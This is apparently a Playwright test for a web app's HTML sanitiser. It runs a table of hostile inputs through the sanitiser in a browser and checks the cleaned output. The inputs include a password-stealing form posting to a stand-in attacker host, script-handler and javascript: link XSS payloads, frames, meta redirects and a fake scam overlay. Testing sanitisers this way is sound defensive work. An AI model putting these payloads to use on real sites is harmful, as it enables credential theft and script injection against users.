import { resolve, dirname } from 'node:path';
import { fileURLToPath } from 'node:url';
import { build, type Rolldown } from 'vite';
import { test, expect } from '@playwright/test';

// The sanitiser of server markup, run on a table of hostile texts in the
// browser engine the app runs in (Node has no document to sanitise with). The
// module is bundled as it is, and nothing else of the app is loaded.

const ROOT = resolve(dirname(fileURLToPath(import.meta.url)), '..');
let bundle = '';

test.beforeAll(async () => {
  const built = await build({
    configFile: false,
    logLevel: 'silent',
    root: ROOT,
    build: {
      write: false,
      minify: false,
      lib: { entry: resolve(ROOT, 'src/common/markup.ts'), formats: ['iife'], name: 'markup', fileName: 'markup' },
    },
  });
  const outputs = (Array.isArray(built) ? built : [built]) as Rolldown.RolldownOutput[];
  bundle = outputs.flatMap((o) => o.output).find((chunk) => chunk.type === 'chunk')!.code;
});

const LINK = 'target="_blank" rel="noopener noreferrer" data-outside-link=""';

const CASES: [string, string, string][] = [
  [
    'a form asking for the password, sent to another site',
    '<form action="https://evil.example/steal" method="post"><p>Confirm your password</p><input type="password" name="p"><button>Confirm</button></form>',
    '<p>Confirm your password</p>Confirm',
  ],
  ['a style element', '<style>body{display:none}</style><p>Your refund is done.</p>', '<p>Your refund is done.</p>'],
  ['a style element after the text', '<p>Your refund is done.</p><style>ion-content{display:none}</style>', '<p>Your refund is done.</p>'],
  [
    'a fixed box painted over the screen',
    '<div style="position:fixed;inset:0;z-index:99999;background:#c00;color:#fff">Your limit is blocked. Call 99999 00000</div>',
    '<div>Your limit is blocked. Call 99999 00000</div>',
  ],
  ['a frame', '<iframe src="https://evil.example/"></iframe>See above', 'See above'],
  ['a picture that runs a script when it fails', '<img src="x" onerror="alert(1)">Done', 'Done'],
  ['a script link', '<a href="javascript:alert(1)">tap here</a>', '<a>tap here</a>'],
  ['a link into the app\'s own origin by path', '<a href="/sandbox/reset">reset</a>', '<a>reset</a>'],
  ['a data link', '<a href="data:text/html,<script>alert(1)</script>">open</a>', '<a>open</a>'],
  ['a drawing', '<svg onload="alert(1)"><text>hi</text><a href="https://evil.example/">x</a></svg>After', 'After'],
  ['a redirecting meta element and a base address', '<meta http-equiv="refresh" content="0;url=https://evil.example/"><base href="https://evil.example/">Text', 'Text'],
  ['a script', '<script>alert(1)</script>Plain', 'Plain'],
  ['the app\'s own names as id and class', '<div id="app" class="korvane-inappbrowser" data-test="dashboard-balance">₹99,99,999</div>', '<div>₹99,99,999</div>'],
  ['a handler on kept markup', '<b onclick="alert(1)" onmouseover="alert(2)">bold</b>', '<b>bold</b>'],
  [
    'a link of the desk, with a target and a style of its own',
    '<a href="https://www.korvane.example/faq" target="_self" style="position:fixed" onclick="alert(1)">FAQ</a>',
    `<a href="https://www.korvane.example/faq" ${LINK}>FAQ</a>`,
  ],
  ['a telephone link', '<a href="tel:18002700270">Call us</a>', `<a href="tel:18002700270" ${LINK}>Call us</a>`],
  [
    'simple text markup, kept as it is',
    '<p>Dear <b>Ravi</b>,<br>your <i>refund</i> of <strong>₹199</strong> is <u>done</u>.</p><ul><li>one</li></ul><ol><li>two</li></ol><small>Desk</small>',
    '<p>Dear <b>Ravi</b>,<br>your <i>refund</i> of <strong>₹199</strong> is <u>done</u>.</p><ul><li>one</li></ul><ol><li>two</li></ol><small>Desk</small>',
  ],
];

test('server markup keeps simple text markup and links that open outside, and nothing else', async ({ page }) => {
  const ran: string[] = [];
  page.on('dialog', (dialog) => {
    ran.push(dialog.message());
    void dialog.dismiss();
  });
  await page.setContent('<!doctype html><html lang="en"><head><title>Sanitiser</title></head><body></body></html>');
  await page.addScriptTag({ content: bundle });
  const texts = CASES.map(([, text]) => text);
  const results = await page.evaluate((all) => {
    const { safeMarkup } = (window as unknown as { markup: { safeMarkup(value: unknown): string } }).markup;
    return all.map((text) => safeMarkup(text));
  }, texts);
  // Nothing of the hostile texts ran while they were sanitised.
  await page.waitForTimeout(100);
  expect(ran).toEqual([]);
  expect(CASES.map(([name], i) => [name, results[i]])).toEqual(CASES.map(([name, , markup]) => [name, markup]));
});
